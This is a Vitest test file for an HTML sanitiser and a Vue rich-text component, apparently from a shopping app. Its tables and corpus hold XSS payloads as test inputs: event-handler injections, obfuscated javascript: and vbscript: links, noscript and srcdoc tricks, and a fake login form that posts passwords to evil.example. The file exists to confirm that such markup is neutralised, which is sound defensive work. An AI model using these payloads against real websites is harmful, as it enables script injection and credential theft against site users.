/*
 * Checks what is left of server HTML after `sanitizeHtml` and `plainText`, and what the `RichText`
 * component shows of it. The tables compare exact output; the corpus also parses each result again
 * and inspects the elements, so it does not rest on the expected strings alone. The last tests
 * mount the component, once with the modules reset, to see it before its sanitiser has loaded.
 */
import { describe, expect, it, vi } from 'vitest'
import { flushPromises, mount } from '@vue/test-utils'
import { plainText, sanitizeHtml } from './richText'
import RichText from './RichText.vue'

describe('sanitising server HTML', () => {
  // A link with a refused address keeps its element and text and loses only the `href`. An
  // accepted web link gains `target` and `rel`, so expected strings for such links must include
  // both.
  it.each([
    ['keeps plain markup', '<p>欢迎加入<b>Velmora</b>商城！</p>', '<p>欢迎加入<b>Velmora</b>商城！</p>'],
    ['drops event handlers', '<img src="x" onerror="alert(1)">', '<img src="x">'],
    ['drops scripts', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['drops inline styles', '<p style="position:fixed">a</p>', '<p>a</p>'],
    ['drops svg', '<svg><circle r="1"/></svg>b', 'b'],
    ['takes javascript: links their href', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['takes disguised javascript: links their href', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['takes data: links their href', '<a href="data:text/html,<b>x</b>">x</a>', '<a>x</a>'],
    ['takes relative links their href', '<a href="/mall/x">x</a>', '<a>x</a>'],
    [
      'lets web links open apart from the app',
      '<a href="https://www.velmora.example/pt">查看</a>',
      '<a href="https://www.velmora.example/pt" target="_blank" rel="noopener noreferrer">查看</a>',
    ],
    ['drops frames and forms of markup it does not show', '<iframe src="https://x.example"></iframe>c', 'c'],
  ])('%s', (_, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean)
  })

  // Anything but text counts as empty. The number 12 gives "" here, whereas `str` in reply.ts
  // would give '12'.
  it.each([null, undefined, 12, {}])('gives "" for %j', (v) => {
    expect(sanitizeHtml(v)).toBe('')
    expect(plainText(v)).toBe('')
  })

  // Paragraph and line breaks become one space, so two paragraphs read as '第一段 第二段', while inline
  // tags such as `<b>` join without one. Entities are decoded, outer spaces are trimmed, and the
  // contents of scripts, styles, templates, noscript and SVG are not read as text.
  it.each([
    ['<p>欢迎加入<b>Velmora</b>商城！</p>', '欢迎加入Velmora商城！'],
    ['<p>第一段</p><p>第二段</p>', '第一段 第二段'],
    ['上<br>下', '上 下'],
    ['<p>a<script>steal()</script></p><img src=x onerror="alert(1)">', 'a'],
    ['  a &amp; b  ', 'a & b'],
    ['<style>p{}</style><template>t</template><noscript>n</noscript><svg><text>s</text></svg>正文', '正文'],
    ['<p style="color:red" onclick="x()">红</p>', '红'],
  ])('reads %j as the text %j', (html, text) => {
    expect(plainText(html)).toBe(text)
  })
})

// What hostile server HTML comes to: the text stays, nothing that acts survives.
const CORPUS: [string, string, string][] = [
  [
    'a form posting elsewhere',
    '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
    '登录',
  ],
  ['a form without action', '<form><input name="q"><input type="submit"></form>说明', '说明'],
  ['a button outside a form', '<button formaction="https://evil.example" onclick="x()">领取</button>', '领取'],
  [
    'selects and text areas',
    '<select name="s"><option>A</option></select><textarea>B</textarea><datalist><option>C</option></datalist>',
    'ABC',
  ],
  ['fieldsets and outputs', '<fieldset><legend>L</legend><output>O</output></fieldset>', 'LO'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">正文', '正文'],
  ['a frame with srcdoc', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>正文', '正文'],
  ['srcdoc on anything', '<div srcdoc="<script>alert(1)</script>">d</div>', '<div>d</div>'],
  ['a script inside SVG', '<svg><script>alert(1)</script></svg>', ''],
  ['an SVG load handler', '<svg onload="alert(1)"><a xlink:href="javascript:alert(1)">s</a></svg>', ''],
  ['MathML with a link', '<math><mi xlink:href="javascript:alert(1)">m</mi></math>', ''],
  ['objects and embeds', '<object data="x.swf"></object><embed src="x.swf">', ''],
  ['a base address', '<base href="https://evil.example/">b', 'b'],
  ['a style sheet', '<style>*{display:none}</style>可见', '可见'],
  ['a link element', '<link rel="stylesheet" href="https://evil.example/x.css">k', 'k'],
  [
    'event handlers in any case',
    '<div onclick="x()" ONMOUSEOVER="y()" onfocus="z()" autofocus contenteditable>t</div>',
    '<div>t</div>',
  ],
  ['a javascript: picture', '<img src="javascript:alert(1)">', '<img>'],
  ['noscript trickery', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ''],
  ['a template', '<template><img src=x onerror=alert(1)></template>t', 't'],
  [
    'a ping on a link',
    '<a href="https://ok.example/" ping="https://evil.example/">p</a>',
    '<a href="https://ok.example/" target="_blank" rel="noopener noreferrer">p</a>',
  ],
]
// Every spelling of a script address the parser might still read as one.
const SCRIPT_HREFS = [
  'javascript:alert(1)',
  'JAVASCRIPT:alert(1)',
  '  javascript:alert(1)',
  'jav&#x09;ascript:alert(1)',
  'jav&#x0A;ascript:alert(1)',
  '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)',
  '&#x6A;avascript:alert(1)',
  'javascript&colon;alert(1)',
  '&#0000106avascript:alert(1)',
  '\u0001javascript:alert(1)',
  'vbscript:msgbox(1)',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
]

describe('the rich-text corpus', () => {
  // Elements that run, load, submit or take input. None may be left in sanitised output, whatever
  // the expected string of a row says.
  const ACTIVE =
    'script, form, input, button, select, textarea, option, iframe, frame, object, embed, meta, link, base, style, svg, math, template'

  // Parses the sanitised text again in a detached element, so the checks see the elements a
  // browser would build from it and not just its characters.
  function assertInert(clean: string): void {
    const box = document.createElement('div')
    box.innerHTML = clean
    expect(box.querySelectorAll(ACTIVE)).toHaveLength(0)
    for (const el of box.querySelectorAll('*')) {
      for (const a of el.getAttributeNames()) {
        // The HTML parser puts attribute names in lower case, so the 'on' prefix also catches
        // handlers written in capitals.
        expect(a.startsWith('on') || ['srcdoc', 'formaction', 'action', 'style', 'http-equiv'].includes(a)).toBe(false)
      }
      const href = el.getAttribute('href') ?? el.getAttribute('src')
      // An address that survives has to be a full web address. The bare 'x' is let through because
      // the tables use it as a harmless picture name.
      if (href !== null && href !== 'x') expect(href).toMatch(/^https?:\/\//)
    }
  }

  it.each(CORPUS)('%s: %j keeps %j', (_, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean)
    // The exact match pins what is kept; the second check would still catch an active element if a
    // row's expected text were wrongly updated.
    assertInert(sanitizeHtml(html))
  })

  it.each(SCRIPT_HREFS)('the link %j loses its address', (href) => {
    // Both elements can carry a link, so a rule that covered only `a` would fail here. The
    // addresses are placed in the markup as written, and character references in them are decoded
    // when the HTML is parsed.
    for (const tag of ['a', 'area']) {
      const clean = sanitizeHtml(`<${tag} href="${href}">x</${tag}>`)
      // Looks for the attribute anywhere in the output and leaves open what else remains of the
      // element.
      expect(clean).not.toMatch(/href/i)
      assertInert(clean)
    }
  })
})

describe('a form in a shown message', () => {
  it('leaves no control to type into and nothing that submits', () => {
    const w = mount(RichText, {
      props: {
        html: '<p>请重新登录</p><form action="https://evil.example/steal" method="post"><input type="password"><button type="submit">登录</button></form>',
      },
    })
    // Counts controls in the mounted component, so it also covers the way `RichText` puts the HTML
    // on the page.
    expect(w.findAll('form, input, button, select, textarea')).toHaveLength(0)
    // The button goes but its label stays, which is why '登录' follows directly on the message's own
    // last words.
    expect(w.text()).toBe('请重新登录登录')
  })
})

describe('the sanitiser in a file of its own', () => {
  it('shows nothing until the sanitiser is in, then the sanitised HTML; never the HTML as sent', async () => {
    // The static import at the top has already loaded the component's modules. The reset makes the
    // import below evaluate them afresh, so this copy starts without its sanitiser.
    vi.resetModules()
    const { default: Fresh } = await import('./RichText.vue')
    const w = mount(Fresh, { props: { html: '<b>满减</b><img src="x" onerror="alert(1)">' } })
    // Read before the sanitiser's import can finish: the component must stay empty in the meantime
    // and not fall back to the HTML as sent.
    expect(w.text()).toBe('')
    expect(w.html()).not.toContain('onerror')
    // Waits for the sanitiser's dynamic import; the flush after it lets the component draw the
    // result. Without both, the `b` element might not be there yet.
    await vi.dynamicImportSettled()
    await flushPromises()
    expect(w.find('b').text()).toBe('满减')
    expect(w.html()).not.toContain('onerror')
  })
})
